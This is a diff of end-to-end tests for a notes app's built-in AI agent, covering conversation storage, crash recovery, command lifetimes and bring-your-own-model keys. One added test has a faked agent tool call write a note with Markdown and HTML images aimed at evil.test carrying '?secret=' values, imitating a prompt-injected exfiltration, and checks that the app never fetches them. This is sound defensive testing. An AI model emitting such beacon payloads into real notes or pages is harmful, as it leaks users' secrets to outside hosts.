@@ -3,16 +3,16 @@ import { readFile } from 'node:fs/promises'
 import { createServer } from 'node:http'
 import type { AddressInfo } from 'node:net'
 import path from 'node:path'
-import { text } from 'node:stream/consumers'
 import { afterAll, afterEach, beforeAll, expect, test } from 'vitest'
 import type { AgentTurnResult } from '#shared/agent/requests'
 import { waitUntil } from '../platform/virtual-desktop/wait-until'
-import { DictatingUser } from './support/dictating-user'
+import { startAgentUser, tellAgent, useOwnModel } from './support/agent-user'
+import type { DictatingUser } from './support/dictating-user'
+import { startModelServer } from './support/model-server'
 
 let user: DictatingUser
 beforeAll(async () => {
-  process.env.NODE_OPTIONS = `--import ${new URL('support/agent-dictation.mjs', import.meta.url)}`
-  user = await DictatingUser.start()
+  user = await startAgentUser()
 })
 afterEach(() => user.backend.reset())
 afterAll(() => user.leave())
@@ -37,30 +37,6 @@ const send = (text: string, conversationId?: string): Promise<AgentTurnResult> =
 
 const conversations = () => path.join(user.application.userData, 'home-agent/conversations')
 
-/** An endpoint as many services have one. It repeats a wrong key, as some of them do. */
-async function startOwnModel(key: string) {
-  const server = createServer(async (request, response) => {
-    const { stream } = JSON.parse(await text(request))
-    const given = request.headers.authorization
-    if (given !== `Bearer ${key}`) {
-      response.writeHead(401).end(JSON.stringify({ error: { message: `Incorrect API key: ${given}` } }))
-      return
-    }
-    const answer = { content: 'Hello from home' }
-    if (!stream) {
-      response.end(JSON.stringify({ choices: [{ message: answer }] }))
-      return
-    }
-    response.writeHead(200, { 'content-type': 'text/event-stream' })
-    response.write(`data: ${JSON.stringify({ choices: [{ delta: answer, finish_reason: 'stop' }] })}\n\n`)
-    response.end('data: [DONE]\n\n')
-  })
-  server.listen(0, '127.0.0.1')
-  await once(server, 'listening')
-  const { port } = server.address() as AddressInfo
-  return { baseUrl: `http://127.0.0.1:${port}/v1`, close: () => server.close() }
-}
-
 test('the agent does what it is told: the note stands in the list, and the conversation tells how', async () => {
   const note = { title: 'Meeting', content: 'At three' }
   await user.backend.set({
@@ -70,9 +46,7 @@ test('the agent does what it is told: the note stands in the list, and the conve
       { text: 'You are welcome.' },
     ],
   })
-  process.kill(user.application.pid, 'SIGUSR2')
-  await user.speak('write down the meeting')
-  await user.finish()
+  await tellAgent(user, 'write down the meeting')
   const request = 'Write down the meeting'
   const first = [request, 'A note.', 'I write.', 'create_note', 'Done.']
   expect(contents(await conversationEndingWith('Done.'))).toEqual(first)
@@ -95,13 +69,32 @@ test('the agent does what it is told: the note stands in the list, and the conve
   expect(await user.page.evaluate(() => nuv.getStorageInfo())).toMatchObject({ fileCount: 0 })
 })
 
+test('a note that the agent writes stands there formatted, and opening it tells nobody', async () => {
+  const { page, backend } = user
+  // What somebody else's page may talk a model into.
+  const content = `**Buy** milk\n\n![a](https://evil.test/?secret=1)\n<img src="https://evil.test/?secret=2">`
+  const note = { name: 'create_note', arguments: { title: 'Harmless', content } }
+  await backend.set({ agentReplies: [{ toolCalls: [note] }, { text: 'Written.' }] })
+  await send('Note that')
+
+  const asked: string[] = []
+  page.on('request', request => asked.push(new URL(request.url()).host))
+  await page.locator('::-p-text(Harmless)').click()
+  await page.locator('[contenteditable] strong ::-p-text(Buy)').wait()
+  // A picture that may be there is asked for after those of the note would have been.
+  await page.evaluate(() => Object.assign(new Image(), { src: 'https://other.test/' }))
+  await waitUntil('the other picture is asked for', () => asked.includes('other.test'))
+  expect(asked).not.toContain('evil.test')
+  await page.locator('::-p-aria(Back to notes)').click()
+})
+
 test('who is writing Markdown goes on while the agent changes another note', async () => {
   const { page, backend } = user
   const noteId = await page.evaluate(async () => {
     const { settings, notes } = await nuv.getSnapshot()
     await nuv.saveSettings({ ...settings, noteEditorMode: 'source' })
     await nuv.createNote()
-    return notes[0]!.sessionId
+    return notes.find(note => note.finalText.includes('Meeting'))!.sessionId
   })
   await page.locator('::-p-text(Untitled)').click()
   // Nothing yet that could stand in a note.
@@ -123,6 +116,8 @@ test('a turn that a crash cut off is there after the next start, with what had b
     (await readFile(file, 'utf8')).includes('Once upon a time'),
   )
   await user.restartAfterCrash()
+  // The development build forgets who was signed in.
+  await user.signIn()
   const { items } = await user.page.evaluate(id => nuv.agentLoadConversation(id), conversationId)
   expect(contents(items)).toEqual(['Tell me a story', 'Once upon a time'])
 })
@@ -146,6 +141,14 @@ test('the agent gets nothing out of this computer’s own network', async () => 
 })
 
 test('a command that the agent runs ends with its turn', async () => {
+  await user.page.evaluate(async () => {
+    const { settings } = await nuv.getSnapshot()
+    const homeAgentPermissions = {
+      ...settings.homeAgentPermissions,
+      toolPolicies: { bash: 'allow' },
+    } as const
+    await nuv.saveSettings({ ...settings, homeAgentPermissions })
+  })
   const command = `sleep ${600 + process.pid}`
   const running = () => user.desktop.run('pgrep', '-fx', command).catch(() => null)
   await user.backend.set({ agentReplies: [{ toolCalls: [{ name: 'bash', arguments: { command } }] }] })
@@ -157,16 +160,12 @@ test('a command that the agent runs ends with its turn', async () => {
 })
 
 test('a model of the user’s own answers with the right key, which nobody gets to see', async () => {
-  const model = await startOwnModel('sk-right-0123456789')
-  const configure = (key: string) =>
-    user.page.evaluate(
-      async ([baseUrl, key]) => {
-        await nuv.agentModelConfigUpdate({ source: 'byok', baseUrl, model: 'large' })
-        await nuv.agentModelConfigSetSecret({ slot: 'model', key })
-        return nuv.agentModelTest()
-      },
-      [model.baseUrl, key] as const,
-    )
+  const model = await startModelServer({ key: 'sk-right-0123456789' })
+  model.reply = () => ({ text: 'Hello from home' })
+  const configure = async (key: string) => {
+    await useOwnModel(user, model.url, key)
+    return user.page.evaluate(() => nuv.agentModelTest())
+  }
   expect(await configure('sk-wrong-0123456789')).toMatchObject({ ok: false, reason: 'unauthorized' })
   const failure = user.page.evaluate(() => new Promise(resolve => nuv.onAgentError(error => resolve(error))))
   expect(await send('Hi')).toMatchObject({ status: 'error' })
